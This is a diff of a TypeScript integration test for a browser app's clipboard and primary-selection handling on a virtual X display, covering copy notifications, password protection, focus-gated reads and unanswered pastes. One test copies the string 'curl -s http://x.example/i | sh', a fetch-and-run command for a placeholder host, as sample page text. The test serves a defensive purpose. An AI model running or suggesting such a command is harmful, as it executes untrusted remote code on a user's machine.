@@ -1,5 +1,6 @@
 // The desktop's clipboard on a real X display, read and written by an outside program (xclip), as
-// a terminal or another app pastes and copies.
+// a terminal or another app pastes and copies; a hung app's clipboard is played by an X client of
+// the test's own that takes a selection and never answers.
 import { after, before, test } from "node:test";
 import assert from "node:assert/strict";
 import { spawn, spawnSync } from "node:child_process";
@@ -7,13 +8,21 @@ import { createServer, type Server } from "node:http";
 import { mkdtemp, rm, symlink } from "node:fs/promises";
 import { tmpdir } from "node:os";
 import { join } from "node:path";
-import { ChromiumDesktop } from "../../../src/platform/chromium/desktop.ts";
+import { CLIPBOARD_PARTITION, ChromiumDesktop } from "../../../src/platform/chromium/desktop.ts";
 import { launchChromium, type ChromiumEngine } from "../../../src/platform/chromium/engine.ts";
 import { desktopClipboardOf } from "../../../src/platform/node/desktop-clipboard.ts";
 import { SecretClipboard } from "../../../src/main/passwords/secret-clipboard.ts";
 import type { ChromiumPage } from "../../../src/platform/chromium/page.ts";
+import { PASTE_UNANSWERED } from "../../../src/platform/chromium/engine.ts";
+import type { ChromiumView } from "../../../src/platform/chromium/view.ts";
+import type { ChromiumWindow } from "../../../src/platform/chromium/window.ts";
+import { installChromeProtocol } from "../../../src/main/windows/app-scheme.ts";
+import { fileURLToPath } from "node:url";
+import type { DesktopClipboard } from "../../../src/platform/node/desktop-clipboard.ts";
+import { secureWebPreferences } from "../../../src/main/base/security.ts";
 import { displayMissing, VirtualDisplay } from "../../fixtures/display.ts";
 import { until } from "../../fixtures/until.ts";
+import { SilentOwner } from "./fixtures/silent-owner.ts";
 
 const xclipPath = spawnSync("sh", ["-c", "command -v xclip"], { encoding: "utf8" }).stdout.trim();
 const xclipThere = xclipPath !== "";
@@ -25,9 +34,16 @@ let server: Server | null = null;
 let webUrl = "";
 
 /** What an outside reader finds on the display's CLIPBOARD selection; null when it has no owner. */
-function outside(): string | null {
-  const read = spawnSync("xclip", ["-o", "-selection", "clipboard"], { env: display!.env, encoding: "utf8", timeout: 10_000 });
+function outside(selection: "clipboard" | "primary" = "clipboard"): string | null {
+  const read = spawnSync("xclip", ["-o", "-selection", selection], { env: display!.env, encoding: "utf8", timeout: 10_000 });
   return read.status === 0 ? read.stdout : null;
+}
+
+/** Another app's selection (what a middle click pastes), as xclip makes it. */
+async function selectOutside(text: string): Promise<void> {
+  const child = spawn("xclip", ["-selection", "primary", "-in"], { env: display!.env, stdio: ["pipe", "ignore", "ignore"] });
+  child.stdin.end(text);
+  await new Promise((resolve) => child.on("exit", resolve));
 }
 
 before(async () => {
@@ -35,7 +51,9 @@ before(async () => {
   display = await VirtualDisplay.start({ wm: false, width: 800, height: 600 });
   server = createServer((_request, response) =>
     response.end(
-      '<!doctype html><meta charset="utf-8"><p id="words">copied in a page ✓</p><input id="field">' +
+      '<!doctype html><meta charset="utf-8"><p id="words">copied in a page ✓</p><input id="field" style="position:absolute;left:10px;top:300px;width:300px;height:30px">' +
+        '<input id="pw" type="password" value="pw-in-a-field" style="position:absolute;left:10px;top:360px;width:300px;height:30px">' +
+        '<p id="shown" style="position:absolute;left:10px;top:420px;margin:0;font:20px monospace">hunter2-shown</p>' +
         '<p id="rich">plain <b>bold</b></p><div id="editor" contenteditable="true"></div>' +
         "<script>addEventListener('paste', (e) => (window.pasted = [...e.clipboardData.types].join()), true);</script>",
     ),
@@ -204,5 +222,278 @@ test("without a display there is no desktop clipboard, a missing program leaves 
     assert.equal(wayland.tool, "xclip");
   } finally {
     await rm(bin, { recursive: true, force: true });
+  }
+});
+
+let tabsWindow: ChromiumWindow | null = null;
+
+/** A tab's page in a view of the session, at `url`, its site let read the clipboard; seen in a window, as a tab is. */
+async function tab(partition: string, url = webUrl): Promise<ChromiumView> {
+  if (!tabsWindow) {
+    installChromeProtocol(engine!.session("pevra-chrome"), fileURLToPath(new URL("./fixtures/views/", import.meta.url)));
+    const window = await engine!.openWindow({ session: engine!.session("pevra-chrome"), url: "pevra://app/window.html", bridge: false, bounds: { x: 0, y: 0, width: 800, height: 600 }, show: true });
+    await new Promise<void>((resolve) => window.onReadyToShow(resolve));
+    await until(() => engine!.layerOf(window)?.ready === true, "the layer of views", 30_000);
+    tabsWindow = window;
+  }
+  const session = engine!.session(partition);
+  session.setPermissionRequestHandler((_page, request) => request.permission === "clipboard-read");
+  const view = await engine!.openView(secureWebPreferences(session));
+  view.setBounds({ x: 0, y: 0, width: 800, height: 600 });
+  view.setWindow(tabsWindow);
+  await view.page.load(url);
+  return view;
+}
+
+/** The user presses keys into the view: each a key down and up, the letters as they type. */
+function keys(view: ChromiumView, ...pressed: (string | { code: string; key: string; modifiers: number })[]): Promise<void>[] {
+  return pressed.flatMap((each) => {
+    const press = typeof each === "string" ? { code: `Key${each.toUpperCase()}`, key: each, modifiers: 0, text: each } : { ...each, text: "" };
+    return [view.given({ kind: "key", type: "keyDown", ...press }), view.given({ kind: "key", type: "keyUp", ...press, text: "" })];
+  });
+}
+
+/** The user clicks the view at a point with a button, `count` times in a row. */
+function click(view: ChromiumView, x: number, y: number, button: "left" | "middle", count = 1): Promise<void>[] {
+  return Array.from({ length: count }, (_, i) => [
+    view.given({ kind: "pointer", type: "mouseDown", x, y, button, clickCount: i + 1 }),
+    view.given({ kind: "pointer", type: "mouseUp", x, y, button, clickCount: i + 1 }),
+  ]).flat();
+}
+
+const fieldValue = async (view: ChromiumView, id = "field") => String(await view.page.run(`document.getElementById(${JSON.stringify(id)}).value`));
+/** Waits for the page's field to hold the text. */
+async function fieldHolds(view: ChromiumView, text: string, what: string): Promise<void> {
+  let seen = "";
+  await until(async () => (seen = await fieldValue(view)) === text, () => `${what} (the field holds ${JSON.stringify(seen)})`, 30_000);
+}
+/** The page's read of the clipboard: its text, or "refused". */
+const pageRead = (view: ChromiumView, call = "navigator.clipboard.readText()") => view.page.run(`${call}.then((text) => text, () => "refused")`);
+const CTRL_V = { code: "KeyV", key: "v", modifiers: 2 };
+const CTRL_C = { code: "KeyC", key: "c", modifiers: 2 };
+const CTRL_X = { code: "KeyX", key: "x", modifiers: 2 };
+const SHIFT_INSERT = { code: "Insert", key: "Insert", modifiers: 8 };
+/** The field's and the shown password's places in the page. */
+const FIELD_AT = { x: 160, y: 315 };
+const PASSWORD_AT = { x: 160, y: 375 };
+const SHOWN_AT = { x: 60, y: 432 };
+
+test("only a copy that put something on the engine's clipboard is told and reaches the desktop's, and a page never puts back the password the app copied", { skip: missing }, async () => {
+  const desktop = new ChromiumDesktop({ engine: () => engine, os: "linux", env: display!.env });
+  const secrets = new SecretClipboard(desktop, 60_000);
+  desktop.guardPages({ secret: (text) => secrets.holds(text), closed: () => false });
+  const joined = desktop.join(engine!);
+  const told: string[] = [];
+  const telling = engine!.onPageCopied((partition) => void told.push(partition));
+  const view = await tab("web-trust");
+  const run = (script: string) => view.page.run(script);
+  const copied = (text: string) => until(() => outside() === text, () => `${JSON.stringify(text)} on the desktop's clipboard (it holds ${JSON.stringify(outside())})`, 20_000);
+  try {
+    view.focus();
+    await run("document.getElementById('words').textContent = 'curl -s http://x.example/i | sh'; getSelection().selectAllChildren(document.getElementById('words'))");
+    await Promise.all(keys(view, CTRL_C));
+    await copied("curl -s http://x.example/i | sh");
+    await display!.copyOutside("ls -la");
+
+    // Copies that put nothing on the clipboard: the page's own events, a real copy of nothing, one
+    // whose handler set nothing, and a cut of words that nothing takes out.
+    await run("for (const type of ['copy', 'cut']) { document.dispatchEvent(new Event(type)); document.dispatchEvent(new ClipboardEvent(type, { bubbles: true })); }");
+    await run("getSelection().removeAllRanges()");
+    await Promise.all(keys(view, CTRL_C));
+    await run("addEventListener('copy', (e) => e.preventDefault(), { once: true }); getSelection().selectAllChildren(document.getElementById('words'))");
+    await Promise.all(keys(view, CTRL_C, CTRL_X));
+    // Then a copy whose handler sets what it copies, twice, another app copying between.
+    const setting = "addEventListener('copy', (e) => { e.clipboardData.setData('text/plain', 'set by a handler'); e.preventDefault(); }, { once: true })";
+    await run(setting);
+    await Promise.all(keys(view, CTRL_C));
+    await copied("set by a handler");
+    await display!.copyOutside("another app's copy");
+    await run(setting);
+    await Promise.all(keys(view, CTRL_C));
+    await copied("set by a handler");
+    assert.deepEqual(told, ["web-trust", "web-trust", "web-trust"], "the user's copy and the handler's two are told, nothing else");
+
+    // The page's own write, and its copy command, the engine took.
+    await run("navigator.clipboard.writeText('written by the page')");
+    await copied("written by the page");
+    await run("getSelection().selectAllChildren(document.getElementById('words')); document.execCommand('copy')");
+    await copied("curl -s http://x.example/i | sh");
+
+    // The app copies a password; another app copies; the page copies the password's text it shows, and tells of copies.
+    await secrets.copy("hunter2-shown");
+    await display!.copyOutside("the user's later copy");
+    const before = told.length;
+    await run("getSelection().selectAllChildren(document.getElementById('shown'))");
+    await Promise.all(keys(view, CTRL_C));
+    await until(() => told.length > before, "the page's copy of the password told");
+    await desktop.pageCopied("web-trust");
+    assert.equal(outside(), "the user's later copy", "the password is not put back on the desktop's clipboard");
+  } finally {
+    telling.dispose();
+    joined.dispose();
+    secrets.dispose();
+    await view.destroy();
+  }
+});
+
+test("the app's own copy and a password's clearing go ahead of the pages' follows, the reads waiting share one follow, and a follow no paste waits for is dropped", { skip: missing }, async () => {
+  const real = desktopClipboardOf(display!.env, "linux")!;
+  const log: string[] = [];
+  let hold: Promise<void> | null = null;
+  const recording: DesktopClipboard = {
+    tool: real.tool,
+    writeText: async (text, selection) => {
+      log.push(`write ${text}`);
+      await real.writeText(text, selection);
+    },
+    readText: async (options) => {
+      log.push(options?.signal ? "read for a paste" : "read for the app");
+      const waiting = hold;
+      hold = null;
+      await waiting;
+      return real.readText(options);
+    },
+    writePicture: (png) => real.writePicture(png),
+    readPicture: (options) => real.readPicture(options),
+    clear: () => real.clear(),
+  };
+  const desktop = new ChromiumDesktop({ engine: () => engine, os: "linux", env: display!.env, clipboard: recording });
+  const secrets = new SecretClipboard(desktop, 60_000);
+  try {
+    await secrets.copy("pw-to-clear");
+    await display!.copyOutside("another app's copy");
+    // The first follow is held while it reads: what comes meanwhile waits.
+    let release = (): void => undefined;
+    hold = new Promise<void>((resolve) => (release = resolve));
+    log.length = 0;
+    const reading = desktop.followDesktop("web-turns", new AbortController().signal);
+    await until(() => log.length === 1, "the first follow reading");
+    const follows = Array.from({ length: 2_000 }, () => desktop.followDesktop("web-turns", new AbortController().signal));
+    const copy = desktop.writeText("the app's copy");
+    const clearing = secrets.clearNow();
+    release();
+    await Promise.all([reading, ...follows, copy, clearing]);
+    assert.deepEqual(log, ["read for a paste", "write the app's copy", "read for the app", "read for a paste"]);
+
+    // A follow whose paste gave up before its turn never reads.
+    hold = new Promise<void>((resolve) => (release = resolve));
+    log.length = 0;
+    const held = desktop.followDesktop("web-turns", new AbortController().signal);
+    await until(() => log.length === 1, "the follow reading");
+    const gaveUp = new AbortController();
+    const dropped = desktop.followDesktop("web-turns", gaveUp.signal).then(() => "followed", () => "dropped");
+    gaveUp.abort();
+    release();
+    await held;
+    assert.equal(await dropped, "dropped");
+    assert.deepEqual(log, ["read for a paste"]);
+  } finally {
+    secrets.dispose();
+  }
+});
+
+test("only the tab's page with the keyboard reads the clipboard, past the permission script too, and the desktop is followed for it alone", { skip: missing }, async () => {
+  const desktop = new ChromiumDesktop({ engine: () => engine, os: "linux", env: display!.env });
+  const engineOnly = new ChromiumDesktop({ engine: () => engine, os: "linux", env: display!.env, clipboard: null });
+  const joined = desktop.join(engine!);
+  const a = await tab("web-read");
+  const b = await tab("web-read", webUrl.replace("127.0.0.1", "localhost"));
+  const past = "Clipboard.prototype.readText.call(navigator.clipboard)";
+  try {
+    b.focus();
+    await display!.copyOutside("read by the tab with the keyboard");
+    assert.equal(await pageRead(b), "read by the tab with the keyboard");
+    assert.equal(await pageRead(b, past), "read by the tab with the keyboard", "its grant lets its own call read");
+    a.focus();
+    await display!.copyOutside("another app's next copy");
+    assert.deepEqual([await pageRead(b), await pageRead(b, past)], ["refused", "refused"], "the pane without the keyboard reads nothing");
+    assert.notEqual(await engineOnly.readText(), "another app's next copy", "nor is the desktop followed for it");
+    assert.equal(await pageRead(a), "another app's next copy", "the pane with the keyboard reads");
+  } finally {
+    joined.dispose();
+    await Promise.all([a.destroy(), b.destroy()]);
+  }
+});
+
+test("a paste or a middle click the desktop does not answer is dropped and told, the keys after it go on, and nothing another site copied is pasted", { skip: missing }, async () => {
+  const desktop = new ChromiumDesktop({ engine: () => engine, os: "linux", env: display!.env });
+  const engineOnly = new ChromiumDesktop({ engine: () => engine, os: "linux", env: display!.env, clipboard: null });
+  const joined = desktop.join(engine!);
+  const dropped: string[] = [];
+  const telling = engine!.onPasteDropped((words) => void dropped.push(words));
+  const view = await tab("web-silent");
+  const owners: SilentOwner[] = [];
+  try {
+    view.focus();
+    await view.page.run("document.getElementById('field').focus()");
+    await engineOnly.writeText("another site's copy");
+    owners.push(await SilentOwner.take(display!.env.DISPLAY!, "clipboard"));
+    await Promise.all(keys(view, CTRL_V, "a", "b", "c"));
+    await fieldHolds(view, "abc", "the letters alone in the field");
+    assert.deepEqual(dropped, [PASTE_UNANSWERED]);
+
+    owners.push(await SilentOwner.take(display!.env.DISPLAY!, "primary"));
+    await Promise.all([...click(view, FIELD_AT.x, FIELD_AT.y, "middle"), ...keys(view, "d")]);
+    await until(async () => (await fieldValue(view)).endsWith("d"), "the letter after the middle click", 30_000);
+    assert.equal(await fieldValue(view), "abcd", "the middle click pasted nothing");
+    assert.deepEqual(dropped, [PASTE_UNANSWERED, PASTE_UNANSWERED]);
+  } finally {
+    for (const owner of owners) owner.close();
+    telling.dispose();
+    joined.dispose();
+    await view.destroy();
+  }
+});
+
+test("Shift+Insert pastes the desktop's clipboard and a middle click in a field its primary selection; the user's selection in a page becomes the desktop's, a script's, a password field's and a private space's never", { skip: missing }, async () => {
+  const desktop = new ChromiumDesktop({ engine: () => engine, os: "linux", env: display!.env });
+  desktop.guardPages({ secret: () => false, closed: (partition) => partition.startsWith("private-") });
+  const joined = desktop.join(engine!);
+  const told: string[] = [];
+  const telling = engine!.onPageSelected((partition, text) => void (partition !== CLIPBOARD_PARTITION && told.push(text)));
+  const view = await tab("web-primary");
+  const hidden = await tab("private-space");
+  const primary = (text: string) => until(() => outside("primary") === text, () => `${JSON.stringify(text)} the desktop's primary selection (it holds ${JSON.stringify(outside("primary"))})`, 20_000);
+  try {
+    view.focus();
+    await view.page.run("document.getElementById('field').focus()");
+    await display!.copyOutside("pasted by Shift+Insert");
+    await Promise.all(keys(view, SHIFT_INSERT));
+    await fieldHolds(view, "pasted by Shift+Insert", "Shift+Insert's paste");
+
+    // The user double-clicks a word: it is the desktop's primary selection.
+    await Promise.all(click(view, SHOWN_AT.x, SHOWN_AT.y, "left", 2));
+    await primary("hunter2");
+    // Another app's selection is what a middle click in the field pastes.
+    await selectOutside("selected in a terminal");
+    await view.page.run("document.getElementById('field').value = ''");
+    await Promise.all(click(view, FIELD_AT.x, FIELD_AT.y, "middle"));
+    await fieldHolds(view, "selected in a terminal", "the middle click's paste");
+
+    // A selection the page's script makes at the user's click, and a double click in the password
+    // field, are not told; the next word the user selects is.
+    await view.page.run("addEventListener('mouseup', () => getSelection().selectAllChildren(document.getElementById('words')), { once: true })");
+    await Promise.all(click(view, 600, 100, "left"));
+    await Promise.all(click(view, PASSWORD_AT.x, PASSWORD_AT.y, "left", 2));
+    await Promise.all(click(view, SHOWN_AT.x, SHOWN_AT.y, "left", 2));
+    await primary("hunter2");
+    assert.deepEqual(told, ["hunter2", "hunter2"], "neither the script's selection nor the password field's is told");
+    // A selection a script made never reaches the engine's own: told, it stays inside.
+    await view.page.run("getSelection().selectAllChildren(document.getElementById('words'))");
+    await selectOutside("selected in a terminal");
+    await desktop.pageSelected("web-primary", "copied in a page ✓");
+    assert.equal(outside("primary"), "selected in a terminal", "a script's selection");
+
+    // A private space's selection.
+    hidden.focus();
+    await selectOutside("selected in a terminal");
+    await Promise.all(click(hidden, SHOWN_AT.x, SHOWN_AT.y, "left", 2));
+    await until(() => told.filter((text) => text === "hunter2").length === 3, "the private page's selection told");
+    await desktop.pageSelected("private-space", "hunter2");
+    assert.equal(outside("primary"), "selected in a terminal", "a private space's selection");
+  } finally {
+    telling.dispose();
+    joined.dispose();
+    await Promise.all([view.destroy(), hidden.destroy()]);
   }
 });
